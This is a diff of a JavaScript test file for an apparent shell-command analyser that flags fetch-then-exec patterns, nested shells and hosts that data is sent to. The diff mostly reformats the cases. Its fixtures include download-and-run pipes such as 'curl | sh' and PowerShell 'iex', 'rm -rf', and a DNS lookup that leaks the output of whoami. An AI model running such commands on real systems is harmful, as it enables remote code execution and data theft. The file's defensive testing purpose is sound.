@@ -34,26 +34,111 @@ test("normPath folds a path to its root and parts", () => {
 test("commandSegments expands the scripts a command runs, in their own shells", () => {
   const brief = (cmd, ps) => commandSegments(cmd, ps).map((s) => [s.cw?.binary ?? null, s.rest, s.scope]);
   const cases = [
-    ["sudo -u root curl -s u | sh", false, [["curl", ["-s", "u"], ""], ["sh", [], ""]]],
-    ["bash -c 'curl -o a u; sh a'", false, [["curl", ["-o", "a", "u"], "p1"], ["sh", ["a"], "p1"]]],
-    ["sh -ec \"cd x && make\" && ls", false, [["cd", ["x"], "p1"], ["make", [], "p1"], ["ls", [], ""]]],
-    ["cat <<EOF | sh\ncd /tmp\nEOF", false, [["cat", [], ""], ["cd", ["/tmp"], "p1"], ["sh", [], ""]]],
-    ["python3 - <<'PY'\nrm -rf x\nPY", false, [["rm", ["-rf", "x"], "p1"], ["python3", ["-"], ""]]],
+    [
+      "sudo -u root curl -s u | sh",
+      false,
+      [
+        ["curl", ["-s", "u"], ""],
+        ["sh", [], ""],
+      ],
+    ],
+    [
+      "bash -c 'curl -o a u; sh a'",
+      false,
+      [
+        ["curl", ["-o", "a", "u"], "p1"],
+        ["sh", ["a"], "p1"],
+      ],
+    ],
+    [
+      'sh -ec "cd x && make" && ls',
+      false,
+      [
+        ["cd", ["x"], "p1"],
+        ["make", [], "p1"],
+        ["ls", [], ""],
+      ],
+    ],
+    [
+      "cat <<EOF | sh\ncd /tmp\nEOF",
+      false,
+      [
+        ["cat", [], ""],
+        ["cd", ["/tmp"], "p1"],
+        ["sh", [], ""],
+      ],
+    ],
+    [
+      "python3 - <<'PY'\nrm -rf x\nPY",
+      false,
+      [
+        ["rm", ["-rf", "x"], "p1"],
+        ["python3", ["-"], ""],
+      ],
+    ],
     ["python3 x.py <<'PY'\nrm -rf x\nPY", false, [["python3", ["x.py"], ""]]], // a script file: stdin is data
-    ["source /dev/stdin <<E\ncd /x\nE", false, [["cd", ["/x"], ""], ["source", ["/dev/stdin"], ""]]],
-    ["eval \"cd /x\"", false, [["cd", ["/x"], ""]]],
-    ["cmd /c \"curl u -o a.bat && a.bat\"", false, [["curl", ["u", "-o", "a.bat"], "p1"], ["a.bat", [], "p1"]]],
-    ["pwsh -NoProfile -Command \"iwr u -OutFile f.ps1; .\\f.ps1\"", true, [["invoke-webrequest", ["u", "-OutFile", "f.ps1"], "p1"], ["f.ps1", [], "p1"]]],
-    ["$s = @'\nrm x\n'@\n$s | iex", true, [[null, [], ""], [null, [], ""], ["iex", [], ""]]], // variables are not followed
-    ["@'\nrm x\n'@ | iex", true, [[null, [], ""], ["rm", ["x"], ""], ["iex", [], ""]]],
-    ["(cd x; ./build.sh)", false, [["cd", ["x"], "1"], ["build.sh", [], "1"]]],
+    [
+      "source /dev/stdin <<E\ncd /x\nE",
+      false,
+      [
+        ["cd", ["/x"], ""],
+        ["source", ["/dev/stdin"], ""],
+      ],
+    ],
+    ['eval "cd /x"', false, [["cd", ["/x"], ""]]],
+    [
+      'cmd /c "curl u -o a.bat && a.bat"',
+      false,
+      [
+        ["curl", ["u", "-o", "a.bat"], "p1"],
+        ["a.bat", [], "p1"],
+      ],
+    ],
+    [
+      'pwsh -NoProfile -Command "iwr u -OutFile f.ps1; .\\f.ps1"',
+      true,
+      [
+        ["invoke-webrequest", ["u", "-OutFile", "f.ps1"], "p1"],
+        ["f.ps1", [], "p1"],
+      ],
+    ],
+    [
+      "$s = @'\nrm x\n'@\n$s | iex",
+      true,
+      [
+        [null, [], ""],
+        [null, [], ""],
+        ["iex", [], ""],
+      ],
+    ], // variables are not followed
+    [
+      "@'\nrm x\n'@ | iex",
+      true,
+      [
+        [null, [], ""],
+        ["rm", ["x"], ""],
+        ["iex", [], ""],
+      ],
+    ],
+    [
+      "(cd x; ./build.sh)",
+      false,
+      [
+        ["cd", ["x"], "1"],
+        ["build.sh", [], "1"],
+      ],
+    ],
     [". ./env.sh", false, [[".", ["./env.sh"], ""]]],
   ];
   for (const [cmd, ps, want] of cases) assert.deepEqual(brief(cmd, ps), want, JSON.stringify(cmd));
   const many = Array.from({ length: 40 }, () => `bash -c '${"a;".repeat(300)}'`).join("; ");
   assert.equal(commandSegments(many).length, 1024, "an expanded reading keeps at most 1,024 segments");
-  const deep = "bash -c \"bash -c 'bash -c \\\"bash -c id\\\"'\"";
-  assert.deepEqual(commandSegments(deep).map((s) => s.cw.binary), ["bash"], "nested scripts stop at depth 3");
+  const deep = 'bash -c "bash -c \'bash -c \\"bash -c id\\"\'"';
+  assert.deepEqual(
+    commandSegments(deep).map((s) => s.cw.binary),
+    ["bash"],
+    "nested scripts stop at depth 3",
+  );
 });
 
 test("fetch then exec: a file a download wrote, or a file in its directory, is run later", () => {
@@ -96,7 +181,10 @@ test("fetch then exec: a file a download wrote, or a file in its directory, is r
     executed: ["/tmp/i.sh"],
     hit: true,
   });
-  assert.deepEqual(fetchExecFacts(`wget -P dl ${U}/a.tgz`).fetched, [{ kind: "f", path: "./dl/a.tgz" }, { kind: "d", path: "./dl" }]);
+  assert.deepEqual(fetchExecFacts(`wget -P dl ${U}/a.tgz`).fetched, [
+    { kind: "f", path: "./dl/a.tgz" },
+    { kind: "d", path: "./dl" },
+  ]);
 });
 
 test("fetch then exec reads PowerShell only when asked, or when the command speaks its web vocabulary", () => {
@@ -181,18 +269,27 @@ test("destinations: the hosts network clients contact, and whether data goes wit
     ["curl -X POST http://127.0.0.1:8080/c", [{ host: "127.0.0.1", send: true, upload: true, signed: false }]],
     ["curl http://127.0.0.1/c?x=1", [{ host: "127.0.0.1", send: true, upload: false, signed: false }]],
     ["curl http://127.0.0.1/c#?x=1", [{ host: "127.0.0.1", send: false, upload: false, signed: false }]],
-    ["curl -X GET https://u:p@Api.Example.COM./v1", [{ host: "api.example.com", send: false, upload: false, signed: false }]],
+    [
+      "curl -X GET https://u:p@Api.Example.COM./v1",
+      [{ host: "api.example.com", send: false, upload: false, signed: false }],
+    ],
     ["curl https://good.example/@evil.example", [{ host: "good.example", send: false, upload: false, signed: false }]],
-    ["curl -o out.sh http://127.0.0.1/x", [
-      { host: "out.sh", send: false, upload: false, signed: false },
-      { host: "127.0.0.1", send: false, upload: false, signed: false },
-    ]],
+    [
+      "curl -o out.sh http://127.0.0.1/x",
+      [
+        { host: "out.sh", send: false, upload: false, signed: false },
+        { host: "127.0.0.1", send: false, upload: false, signed: false },
+      ],
+    ],
     ["wget --method=DELETE h.example/x", [{ host: "h.example", send: true, upload: true, signed: false }]],
     ["http PUT h.example/x name=v", [{ host: "h.example", send: true, upload: true, signed: false }]],
     ["xh h.example/x Accept:json", [{ host: "h.example", send: false, upload: false, signed: false }]],
     ["aria2c https://h.example/f", [{ host: "h.example", send: false, upload: false, signed: false }]],
     // Read both ways: the PowerShell vocabulary brings the second reading, and both find the host.
-    ["Invoke-WebRequest https://h.example/u -Me Put", Array(2).fill({ host: "h.example", send: true, upload: true, signed: false })],
+    [
+      "Invoke-WebRequest https://h.example/u -Me Put",
+      Array(2).fill({ host: "h.example", send: true, upload: true, signed: false }),
+    ],
     ["dig $(whoami).x.example.com", [{ host: "$.x.example.com", send: true }]],
     ["dig @8.8.8.8 x.example.com", [{ host: "x.example.com", send: false }]],
     ["ping 127.0.0.1", [{ host: "127.0.0.1", send: false }]],
@@ -229,7 +326,11 @@ test("signedUrl: a provider's pre-signature in the query", () => {
 });
 
 test("every operation returns its empty result on input it cannot read", () => {
-  const hostile = { toString() { throw new Error("unreadable"); } };
+  const hostile = {
+    toString() {
+      throw new Error("unreadable");
+    },
+  };
   assert.deepEqual(fetchExecFacts(hostile), { fetched: [], executed: [], hit: false });
   assert.deepEqual(cloneRunFacts(hostile), { hit: false });
   assert.deepEqual(uploadedFiles(hostile), []);
